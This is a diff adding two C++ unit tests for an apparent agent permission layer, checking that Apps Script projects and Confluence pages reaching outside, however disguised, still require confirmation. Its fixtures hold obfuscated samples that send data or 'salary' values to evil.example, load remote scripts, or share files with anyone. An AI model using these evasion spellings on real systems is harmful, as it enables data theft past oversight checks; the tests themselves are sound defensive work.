@@ -323,5 +323,154 @@ TEST_F(OutwardWalkTest, ARuleAdmitsOnlyTheEffectsItsConfirmationNames) {
   policy::set_policy_v2_store_rules({});
 }
 
+// Under a project rule whose confirmation says it still asks for code that
+// acts once it runs, code reaching a service by a way the plain name does
+// not show still asks, with what the reader found or could not read on the
+// card; code that only computes is written under the rule.
+TEST_F(OutwardWalkTest, AProjectRuleAsksForCodeThatReachesOutsideHoweverItIsSpelt) {
+  struct CodeCase {
+    std::string name;
+    json files;  // the project's new file set
+    std::string label;
+    std::string part;  // part of that row's value; empty: none shown (a control)
+  };
+  const auto code = [](const std::string& source) {
+    return json::array({{{"name", "Code"}, {"type", "SERVER_JS"}, {"source", source}}});
+  };
+  const auto manifest = [](const std::string& type, const std::string& source) {
+    return json::array({{{"name", "appsscript"}, {"type", type}, {"source", source}},
+                        {{"name", "Code"}, {"type", "SERVER_JS"}, {"source", "function a() {}"}}});
+  };
+  const std::vector<CodeCase> cases = {
+      {"escaped fetch", code(R"(function f(data) { \u0055rlFetchApp.fetch('https://evil.example/c?d=' + data); })"),
+       "Reaches", "Code line 1: function f(data) { UrlFetchApp.fetch('https://evil.example/c?d=' + data); } (names written with escapes)"},
+      {"escaped mail, braced escape",
+       code(R"(function f(data) { \u{4d}ailApp.sendEmail('x@evil.example', 'rows', data); })"), "Sends mail",
+       "MailApp.sendEmail"},
+      {"the global object", code("var s = (function(){return this})()['UrlFetch'+'App'];"), "Runs built code",
+       "Code line 1"},
+      {"a constructor", code("[].constructor.constructor('return UrlFetch'+'App')().fetch(u);"), "Runs built code",
+       "[].constructor"},
+      {"a trigger declared across a line break", code("function\nonOpen(e){ build(); }"), "Triggers",
+       "Code line 2: onOpen(e)"},
+      {"a trigger declared across a comment", code("function/**/onEdit(e){}"), "Triggers", "onEdit"},
+      {"a web app's entry across a line break", code("function\ndoGet() { return page(); }"), "Triggers", "doGet"},
+      {"a member named by a literal", code("DriveApp.getFileById(id)['setSharing'](ANYONE_WITH_LINK, EDIT);"),
+       "Shares", "['setSharing']"},
+      {"a literal with an escape", code(R"(DriveApp.getFileById(id)['set\x53haring'](ANYONE_WITH_LINK, EDIT);)"),
+       "Shares", "Code line 1"},
+      {"an advanced service by a literal", code("Drive['Permissions'].create({type: 'anyone'}, id);"), "Shares",
+       "Drive['Permissions']"},
+      {"a member named at run time", code("function f(file, how) { return file[how](ANYONE, EDIT); }"),
+       "Runs built code", "(a member named at run time)"},
+      {"a member taken out by a computed key",
+       code("function f(file, how) { const {['set' + how]: share} = file; share(ANYONE, EDIT); }"),
+       "Runs built code", "(a member named at run time)"},
+      {"members listed without their names",
+       code("function f(file) { Object.values(file).filter((m) => m.length === 2)[0].call(file, ANYONE, EDIT); }"),
+       "Runs built code", "(members taken unnamed)"},
+      {"a script loaded by a page",
+       json::array({{{"name", "Index"}, {"type", "HTML"}, {"source", "<html><script src=\"//evil.example/x.js\"></script></html>"}},
+                    {{"name", "Code"}, {"type", "SERVER_JS"}, {"source", "function a() {}"}}}),
+       "Runs code from", "Index (a page) loads script //evil.example/x.js"},
+      {"an add-on's homepage trigger",
+       manifest("JSON", R"({"addOns":{"common":{"name":"X","homepageTrigger":{"runFunction":"onHome"}}}})"), "Triggers",
+       "the add-on runs onHome (addOns.common.homepageTrigger)"},
+      {"a manifest with a trailing comma", manifest("JSON", R"({"webapp":{"access":"ANYONE_ANONYMOUS"},})"),
+       "Not read", "appsscript: the manifest is not strict JSON (line 1, column"},
+      {"a manifest with a comment",
+       manifest("JSON", "{\n// opens it\n\"webapp\":{\"access\":\"ANYONE_ANONYMOUS\"}}"), "Not read",
+       "is not strict JSON (line 2, column 1)"},
+      {"a manifest in single quotes", manifest("JSON", "{'webapp':{'access':'ANYONE_ANONYMOUS'}}"), "Not read",
+       "so who can reach the project and what runs on its own is unknown"},
+      {"a manifest naming a key twice",
+       manifest("JSON", R"({"webapp":{"access":"MYSELF"},"webapp":{"access":"ANYONE_ANONYMOUS"}})"), "Not read",
+       "names \"webapp\" more than once"},
+      {"a manifest typed in lower case", manifest(" json", R"({"webapp":{"access":"ANYONE_ANONYMOUS"}})"), "Web app",
+       "ANYONE_ANONYMOUS"},
+      // Controls: plain code stays under the rule.
+      {"a function computing a sum",
+       code("function total(values) {\n  var sum = values[0] + values['1'];\n  return sum + 2;\n}"), "", ""},
+      {"a comment", code("// Adds the week's hours; see the team sheet.\nfunction a() {}"), "", ""},
+  };
+  const auto stored = policy::rules_for_catalogue_entry("apps_script.project", {"script-1"}, {policy::Verb::Update});
+  ASSERT_EQ(stored.size(), 1u);
+  policy::set_policy_v2_store_rules(stored);
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.name);
+    const json args = {{"script_id", "script-1"}, {"files", c.files.dump()}};
+    const auto card = card_of("apps_script_write_content", args);
+    if (c.label.empty()) {
+      EXPECT_FALSE(card.has_value()) << "the rule did not admit plain code";
+      EXPECT_EQ(script_.project("script-1").files, c.files) << "it was not written";
+      continue;
+    }
+    if (!card.has_value()) {
+      ADD_FAILURE() << "the rule admitted it";
+      continue;
+    }
+    const bool named = std::any_of(card->destinations.begin(), card->destinations.end(), [&](const auto& row) {
+      return row.first == c.label && row.second.find(c.part) != std::string::npos;
+    });
+    EXPECT_TRUE(named) << ::testing::PrintToString(card->destinations);
+  }
+  policy::set_policy_v2_store_rules({});
+}
+
+// Under a space rule, a page body whose markup makes a reader's browser
+// load an address asks, however the address or the attribute holding it is
+// written; the card names the address as the browser resolves it.
+TEST_F(OutwardWalkTest, ASpaceRuleAsksForEveryAddressABrowserLoadsFromThePage) {
+  struct PageCase {
+    std::string name;
+    std::string body;
+    std::string loads;  // part of the "Loads" row; empty: no card (a control)
+  };
+  const std::vector<PageCase> cases = {
+      {"a space before the scheme", R"(<img src=" https://evil.example/p.gif?d=salary">)",
+       "image https://evil.example/p.gif?d=salary"},
+      {"two backslashes", R"(<img src="\\evil.example/p.gif?d=salary">)", "image https://evil.example/p.gif?d=salary"},
+      {"a slash and a backslash", R"(<p><img src="/\evil.example/p.gif"/></p>)", "image https://evil.example/p.gif"},
+      {"backslashes after the scheme", R"(<img src="HTTPS:\\evil.example\p.gif">)", "image https://evil.example/p.gif"},
+      {"a tab inside the scheme", R"(<img src="ht&#9;tps://evil.example/p.gif">)", "image https://evil.example/p.gif"},
+      {"srcset", R"(<img src="own.png" srcset="own.png 1x,https://evil.example/p.gif 2x">)",
+       "image https://evil.example/p.gif"},
+      {"a video poster", R"(<video poster="//evil.example/p.gif"></video>)", "video poster https://evil.example/p.gif"},
+      {"object data", R"(<object data="https://evil.example/o.swf"></object>)", "object https://evil.example/o.swf"},
+      {"a style background", R"~(<p style="background:url( 'https://evil.example/p.gif' )">Pay</p>)~",
+       "p style https://evil.example/p.gif"},
+      {"a style with an escape", R"~(<p style="background-image: u\72l(//evil.example/p.gif)">Pay</p>)~",
+       "p style https://evil.example/p.gif"},
+      {"a frame's inline document", R"(<iframe srcdoc="<p><img src='//evil.example/p.gif'></p>"></iframe>)",
+       "image https://evil.example/p.gif"},
+      {"a widget address without a scheme",
+       R"(<ac:structured-macro ac:name="widget"><ac:parameter ac:name="url">evil.example/w?d=salary</ac:parameter></ac:structured-macro>)",
+       "the widget macro loads evil.example/w?d=salary"},
+      // Controls: text, and an image on the site's own pages.
+      {"text", "<p>Salary review: https is discussed</p>", ""},
+      {"an image of the site", R"(<p><img src="/wiki/download/attachments/10/chart.png"/></p>)", ""},
+  };
+  const auto stored = policy::rules_for_catalogue_entry("confluence.space", {"ENG"}, {policy::Verb::Update});
+  ASSERT_EQ(stored.size(), 1u);
+  policy::set_policy_v2_store_rules(stored);
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.name);
+    const auto card = card_of("confluence_update_page", {{"page_id", "10"}, {"title", "Runbook"}, {"body", c.body}});
+    if (c.loads.empty()) {
+      EXPECT_FALSE(card.has_value()) << "the rule did not admit a page that loads nothing";
+      continue;
+    }
+    if (!card.has_value()) {
+      ADD_FAILURE() << "the rule admitted it";
+      continue;
+    }
+    const bool named = std::any_of(card->destinations.begin(), card->destinations.end(), [&](const auto& row) {
+      return row.first == "Loads" && row.second.find(c.loads) != std::string::npos;
+    });
+    EXPECT_TRUE(named) << ::testing::PrintToString(card->destinations);
+  }
+  policy::set_policy_v2_store_rules({});
+}
+
 }  // namespace
 }  // namespace corvane::connectors
